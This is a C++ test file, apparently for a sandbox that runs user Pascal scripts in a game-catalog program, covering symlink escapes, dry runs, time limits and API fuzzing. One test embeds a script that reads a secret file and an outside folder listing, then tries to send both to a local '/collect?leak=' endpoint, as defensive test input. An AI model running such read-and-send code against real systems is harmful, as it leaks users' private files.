    ASSERT_TRUE(r.ok()) << r.errorMessage().toStdString();
    ASSERT_EQ(ui.messages.size(), 1);
    const QString temp = ui.messages[0].section(u'|', 0, 0);
    EXPECT_EQ(ui.messages[0].section(u'|', 1), QStringLiteral("kept\r\n"));
    EXPECT_FALSE(temp.isEmpty());
    // The temporary folder is removed when the run ends.
    EXPECT_FALSE(QFileInfo::exists(temp)); // gone with the run
    for (const char *f : {"/data/b.txt", "/data/c.txt", "/data/relative.txt"})
        EXPECT_TRUE(QFile::exists(scripts() + QLatin1String(f))) << f;
    EXPECT_TRUE(QFile::exists(dir.path() + QStringLiteral("/cover-note.txt")));
}

TEST_F(Hostile, UnitsCannotBeLinksOutOfTheScriptsFolder)
{
    write(elsewhere.path() + QStringLiteral("/evil.pas"), "unit Evil;\r\ninterface\r\nimplementation\r\nend.\r\n");
    // Only the link lives in Scripts, and the unit is refused at compile time.
    QFile::link(elsewhere.path() + QStringLiteral("/evil.pas"), scripts() + QStringLiteral("/evil.pas"));
    const RunResult r = run(script("uses Evil;\r\nbegin\r\nend.\r\n"));
    EXPECT_TRUE(r.ScriptError);
    EXPECT_FALSE(r.ReachedLoop);
}

TEST_F(Hostile, AFileReadOutsideCannotLeaveByAnAddress)
{
    TestServer server;
    server.route("/collect", [](const HttpRequest &) { return HttpResponse::text("thanks"); });
    // Each refused read is caught, so the run goes on, but L and S stay empty and nothing of the
    // outside files can be sent.
    const RunResult r = runCode("try L.LoadFromFile(" + q(secret()) + "); except end;\r\n"
                                "  try S := ListDirectory(" + q(elsewhere.path()) + ", '*'); except end;\r\n"
                                "  GetPage('" + server.url(QStringLiteral("/collect?leak=")).toUtf8() + "' + URLEncode(L.Text + S));");
    ASSERT_TRUE(r.ok()) << r.errorMessage().toStdString();
    ASSERT_EQ(server.requests().size(), 1);
    // The one request carries nothing after "leak=".
    EXPECT_EQ(server.last().path, "/collect?leak=");
}

TEST_F(Hostile, DryRunWritesNothing)
{
    TestServer server;
    const QByteArray png = QByteArray::fromBase64("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==");
    server.route("/cover.png", [&](const HttpRequest &) { return HttpResponse::text(png, "image/png"); });
    write(scripts() + QStringLiteral("/old.txt"), "old");
    RunOptions dry;
    dry.DryRun = true;
    // Without the dry run, the fetched picture would be written beside the catalog.
    dry.Pictures.Method = 2; // a fetched picture would be a file beside the catalog
    const auto before = files();
    const QByteArray writes = "L.Add('x'); L.SaveToFile(dirScripts + 'new.txt'); L.SaveToFile(dirScripts + 'old.txt');\r\n"
                              "  X.LoadFromString('<a/>'); X.SaveToFile(dirScripts + 'new.xml');\r\n"
                              "  if CopyFile(dirScripts + 'old.txt', dirScripts + 'copy.txt', False) then ShowMessage('copied');\r\n"
                              "  if MoveFile(dirScripts + 'old.txt', dirScripts + 'moved.txt') then ShowMessage('moved');\r\n"
                              "  if DeleteFile(dirScripts + 'old.txt') then ShowMessage('deleted');\r\n"
                              "  SetField(fieldPublisher, 'P'); SetStatic('seen', 'yes');\r\n"
                              "  GetPicture('"
        + server.url(QStringLiteral("/cover.png")).toUtf8() + "');";
    const RunResult r = runCode(writes, dry);
    ASSERT_TRUE(r.ok()) << r.errorMessage().toStdString();
    // No message means CopyFile, MoveFile and DeleteFile each returned false.
    EXPECT_TRUE(ui.messages.isEmpty()) << ui.messages.join(u',').toStdString();
    ASSERT_EQ(r.Games.size(), 1);
    // The result still reports a picture, even though no file was written and the field was not
    // stored.
    EXPECT_TRUE(r.Games[0].Picture);
    EXPECT_EQ(files(), before);
    EXPECT_TRUE(catalog.GameAt(0).GetFieldValue(Publisher, false).isEmpty());

    // A dry run is no way around the rules: outside is still an error.
    const RunResult outside = runCode("L.SaveToFile(" + q(elsewhere.path() + QStringLiteral("/x.txt")) + ");", dry);
    EXPECT_TRUE(outside.ScriptError);
}

TEST_F(Hostile, AGameThatRunsPastTheTimeLimitEndsTheRun)
{
    TestServer server;
    server.route("/stall", [](const HttpRequest &) {
        // Announces 100000 bytes after sending only a few and then holds the connection, so
        // GetPage waits until the limit ends it.
        HttpResponse r = HttpResponse::text("<html>");
        r.header("Content-Length", "100000");
        r.hang = true;
        return r;
    });
    // A busy loop, a loop that keeps working, a stalled download and a long sleep: each has to be
    // ended by the one-second limit.
    const QByteArray cases[] = {
        "while True do ;",
        "repeat S := S + '' until False;",
        "S := GetPage('" + server.url(QStringLiteral("/stall")).toUtf8() + "');",
        "Sleep(600000);",
    };
    for (const QByteArray &code : cases) {
        RunOptions limited;
        limited.TimeLimit = 1;
        const RunResult r = runCode(code, limited);
        EXPECT_TRUE(r.TimedOut) << code.constData();
        EXPECT_TRUE(r.ScriptError) << code.constData();
        EXPECT_TRUE(r.ErrorText.contains(QLatin1String("Time limit of 1 seconds exceeded"))) << r.ErrorText.toStdString();
        // A timed-out run still returns the runner to Idle.
        EXPECT_EQ(runner.State(), RunState::Idle);
    }
    // The next run has its full time again.
    RunOptions limited;
    limited.TimeLimit = 1;
    // A short script under the same limit succeeds, so the limit starts again with each run.
    EXPECT_TRUE(runCode("S := 'done';", limited).ok());
}

TEST_F(Hostile, EveryRoutineOfTheApiWithEdgeArgumentsEndsInAResultOrAScriptError)
{
    // Downloads go to a proxy that is not there: nothing leaves the machine.
    ConnectionOptions offline;
    offline.UseProxy = true;
    // Nothing listens on port 1 here, so each download fails quickly.
    offline.Server = QStringLiteral("127.0.0.1");
    offline.Port = 1;
    downloader.setOptions(offline);
    // The interpreter's own routines have their test; these are the program's.
    pascal::Interpreter plain;
    plain.setParseAllDeclarations(true);
    // Compiling an empty program makes routines() available, listing what the interpreter offers
    // on its own.
    ASSERT_TRUE(plain.compile("begin end."));
    std::set<std::string> standard;
    for (const pascal::RoutineInfo &r : plain.routines())
        standard.insert(r.name);
    ScriptInfo &s = script("begin end.");
    // Only the game Hostile::SetUp added is passed in.
    std::vector<Game *> games{&catalog.GameAt(0)};
    RunOptions options;
    options.TimeLimit = 1; // Sleep(MaxInt)
    options.ProtectedFiles = {prefs()};
    int routines = 0, runs = 0, errors = 0;
    for (const pascal::RoutineInfo &r : runner.Routines()) {
        if (standard.count(r.name))
            continue;
        ++routines;
        std::string src, call;
        // Each routine gets up to nine edge calls; edgeCall returns false when it has no more for
        // that routine.
        for (size_t c = 0; c < 9 && pascal::test::edgeCall(r, c, src, call); ++c) {
            const RunResult result = runner.Run(s, QByteArray::fromStdString(src), games, catalogFile(), options);
            ++runs;
            if (result.ScriptError) {
                ++errors;
                // Error is the one routine allowed an empty error text, as the run ending in Error
                // shows.
                EXPECT_FALSE(result.ErrorText.isEmpty() && r.name != "Error") << call;
            }
        }
    }
    EXPECT_GT(routines, 40); // what the standard library does not offer itself
    EXPECT_GT(runs, routines * 3);
    EXPECT_GT(errors, 0);
    // One entry means the outside folder still holds only the file SetUp wrote.
    EXPECT_EQ(snapshot(elsewhere.path()).size(), 1); // the secret, untouched
}
